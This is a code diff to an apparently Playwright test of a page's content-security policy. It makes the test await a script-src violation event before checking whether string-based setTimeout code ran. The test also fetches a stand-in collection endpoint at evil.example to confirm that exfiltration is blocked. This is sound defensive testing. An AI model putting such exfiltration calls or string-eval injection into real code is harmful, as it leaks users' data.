@@ -24,8 +24,13 @@ test.describe('the content-security policy', () => {
       document.head.append(script)
       // A string handed to setTimeout is compiled by the page itself (the test's own code runs
       // through DevTools, which the policy does not govern).
+      const refusal = new Promise<void>((done) =>
+        document.addEventListener('securitypolicyviolation', (event) => event.effectiveDirective === 'script-src' && done(), { capture: true }),
+      )
       setTimeout('window.__evalRan = true')
-      await new Promise((done) => setTimeout(done, 100))
+      await refusal
+      // A timer set after it has fired: the string's, had it been kept, would have run first.
+      await new Promise((done) => setTimeout(done, 0))
       const evaluated = (window as { __evalRan?: boolean }).__evalRan ? 'ran' : 'refused'
       const called = await fetch('https://evil.example/collect').then(
         () => 'sent',
